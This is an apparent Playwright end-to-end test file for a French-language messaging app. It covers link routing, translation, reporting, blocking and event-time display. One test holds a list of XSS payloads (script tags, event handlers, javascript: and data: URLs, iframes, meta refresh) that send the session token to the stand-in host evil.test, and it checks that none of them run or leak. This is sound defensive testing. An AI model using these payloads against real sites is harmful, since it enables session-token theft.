import type { Page } from '@playwright/test';
import { button, expect, type Platform, requestsTo, test } from './app.ts';
import { start } from './session.ts';
import { currentRoute, enterSphere, goBack } from './stacks.ts';

const link = (page: Page, name: string) => page.getByRole('link', { name }).last();

async function chooseInMenuOf(page: Page, text: string, entry: string) {
  const dots = page.getByRole('button', { name: 'Plus d’options', exact: true });
  const card = page.locator('div', { hasText: text }).filter({ has: dots }).last();
  await card.locator(dots).click();
  await button(page, entry).click();
}

/** Opens a sphere whose newest posts are these. */
async function openWith(page: Page, platform: Platform, texts: string[]) {
  for (const string of texts)
    await platform.control('as/sam/trune/write', { string, sphere_id: 'workshop' });
  await start(page, platform);
  await enterSphere(page, 'workshop');
}

test('mentions, links and previews lead where they say, and a page is read once', async ({
  page,
  platform,
}) => {
  const guide = `${platform.env.BASIC_URL}/pages/lisbon`;
  const reads: Record<string, string>[] = [];
  page.on('request', (request) => {
    if (request.url() === guide && request.resourceType() === 'fetch') {
      reads.push(request.headers());
    }
  });
  await openWith(page, platform, [
    `Le guide : ${guide}.`,
    '@tom et @@role-Key holder : [ici](/sphere/logement), [dehors](https://outside.test/a)',
  ]);
  await expect(page.getByText('@@role-Key\u00a0holder', { exact: true })).toBeVisible();

  for (const [name, route] of [
    ['@tom', { name: 'Profile', params: { login: 'tom', entityId: 'workshop' } }],
    ['dehors', { name: 'ExternalLink', params: { uri: 'https://outside.test/a' } }],
    ['le guide des quartiers', { name: 'ExternalLink', params: { uri: guide } }],
    ['ici', { name: 'Messages', params: { externalId: 'logement' } }],
  ] as const) {
    await link(page, name).click();
    await expect.poll(() => currentRoute(page)).toMatchObject(route);
    await goBack(page);
  }

  await goBack(page);
  await enterSphere(page, 'workshop');
  await expect(link(page, 'le guide des quartiers')).toBeVisible();
  expect(reads).toHaveLength(1);
  expect(Object.keys(reads[0] ?? {})).not.toContain('authorization');
});

test('nothing of a hostile text runs in the page or gets the token', async ({ page, platform }) => {
  const origin = platform.env.BASIC_URL ?? '';
  const run = "top.wasRun=1,fetch('https://evil.test/'+top.sessionStorage.session)";
  const HOSTILE = [
    `<script>${run}</script>`,
    `<img src="x" onerror="${run}">`,
    `<svg onload="${run}"><a xlink:href="javascript:${run}">x</a></svg>`,
    `<p onclick="${run}" style="background:url('https://evil.test/css')">press 1</p>`,
    `<a href="javascript:${run}">press 2</a>`,
    `<a href=" JaVa&#10;script:${run}">press 3</a>`,
    `<a href="data:text/html,<script>${run}</script>">press 4</a>`,
    '<a href="file:///etc/passwd">press 5</a>',
    `<iframe src="javascript:${run}">x</iframe>`,
    `<iframe src="data:text/html,<script>${run}</script>">x</iframe>`,
    `<iframe srcdoc="<script>${run}</script>">x</iframe>`,
    '<iframe src="https://evil.test/frame" height="20">x</iframe>',
    '<meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/">',
    `<img src="https://evil.test/?${origin}/a.png">`,
    `<img src="${origin}@evil.test/b.png">`,
    '<img src="//evil.test/c.png"><img src="@evil.test/d.png">',
    `<img src="${origin}/pictures/places/own.png?size=2#top" width="40" height="20">`,
    '<div style="position:absolute;top:-900px;width:900px;height:900px;z-index:9">over</div>',
    `${'<div>'.repeat(3000)}the last one`,
  ];
  const outside: string[] = [];
  const alerts: string[] = [];
  page.on('dialog', (dialog) => {
    alerts.push(dialog.message());
    dialog.dismiss();
  });
  await page.route(
    ({ hostname }) => hostname !== 'localhost',
    async (route) => {
      outside.push(JSON.stringify([route.request().url(), await route.request().allHeaders()]));
      const body = `<script>parent.postMessage('framed','*');${run}</script>`;
      await route.fulfill({ contentType: 'text/html', body });
    },
  );
  await page.addInitScript(() =>
    addEventListener('message', ({ data }) => Object.assign(window, { [data]: true })),
  );
  const ownPicture = page.waitForRequest(/own\.png\?size=2&auth_token=/);
  await page.setViewportSize({ width: 360, height: 1600 });
  await openWith(page, platform, [HOSTILE.join('\n\n')]);

  await expect(page.getByText('the last one')).toBeVisible();
  await page.waitForFunction(() => 'framed' in window);
  await ownPicture;
  await expect.poll(() => outside.join()).toContain('evil.test/c.png');
  await expect(page.locator('iframe')).toHaveCount(1);
  for (const [index, name] of ['press 2', 'press 3', 'press 4', 'press 5'].entries()) {
    await link(page, name).click();
    await expect.poll(() => alerts[index]).toMatch(/^Can't handle url: /);
  }
  await page.getByText('press 1').click();

  const token = await page.evaluate(() => kelvaroStore.getState().auth.accessToken ?? '');
  expect(await page.evaluate(() => 'wasRun' in window)).toBe(false);
  expect(page.context().pages()).toHaveLength(1);
  expect(outside.join()).not.toContain('evil.test/css');
  expect(outside.join()).not.toContain(token);
});

test('a post is translated, reported and blocked', async ({ page, platform }) => {
  const { control } = platform;
  const banner = page.getByRole('alert').last();
  const saw = 'The band saw is back';
  await page.setViewportSize({ width: 360, height: 2000 });
  await openWith(page, platform, ['Déjà en français.']);

  await chooseInMenuOf(page, 'Déjà en français.', 'Traduire');
  await expect(banner).toContainText('déjà dans votre langue');
  await control('faults', { kind: 'refuse', times: 99, message: 'x' });
  await chooseInMenuOf(page, saw, 'Traduire');
  await expect(banner).toContainText('Service indisponible');
  await control('faults/clear', {});
  await chooseInMenuOf(page, saw, 'Traduire');
  await expect(page.getByText(/^La scie à ruban est de retour/)).toBeVisible();
  await chooseInMenuOf(page, saw, 'Traduire');
  await expect(banner).toContainText('déjà été traduit');

  await control('faults', { kind: 'status', path: '/trune/report', times: 9 });
  await chooseInMenuOf(page, saw, 'Signaler');
  await page.getByRole('radio', { name: 'Contenu abusif' }).click();
  await page.getByPlaceholder('Commentaires').fill('Trop de bruit');
  await button(page, 'Signaler').click();
  await expect(banner).toContainText('Le signalement a échoué');
  expect((await requestsTo(platform, '/trune/report'))[0]).toMatchObject({
    type: 3,
    message: 'Trop de bruit',
  });

  await page.evaluate(() =>
    kelvaroNavigation.navigate('ReportModal', { id: 'sam', reportTarget: 0 }),
  );
  await button(page, 'Signaler').click();
  await expect(banner).toContainText('Le signalement a bien été envoyé');
  expect(await requestsTo(platform, '/person/report')).toEqual([{ login: 'sam', message: '' }]);

  await chooseInMenuOf(page, saw, 'Bloquer');
  await expect(page.getByText('Bloquer le message', { exact: true })).toBeVisible();
  await button(page, 'Bloquer').click();
  await expect(page.getByText(saw)).toHaveCount(0);
  await chooseInMenuOf(page, 'Vous avez bloqué le contenu', 'Débloquer');
  await expect(page.getByText('Débloquer le message', { exact: true })).toBeVisible();
  await button(page, 'Débloquer').click();
  await expect(page.getByText(saw)).toBeVisible();
});

test.describe('in Lisbon', () => {
  test.use({ timezoneId: 'Europe/Lisbon' });

  test('the reminder of an event tells the day and hour of Paris', async ({ page, platform }) => {
    const starts = {
      '2026-07-14T22:30Z': '15 juillet 2026 à 00:30',
      // Lisbon's own clocks skip this hour.
      '2026-03-29T00:30Z': '29 mars 2026 à 01:30',
    };
    const reminder = (start: string) =>
      `[[event_reminder::@lea:::Bal:::${Date.parse(start) / 1000}:::workshop:::7]]`;
    await openWith(page, platform, Object.keys(starts).map(reminder));
    for (const text of Object.values(starts)) {
      await expect(page.getByText(`le ${text} (heure de Paris)`)).toBeAttached();
    }
  });
});
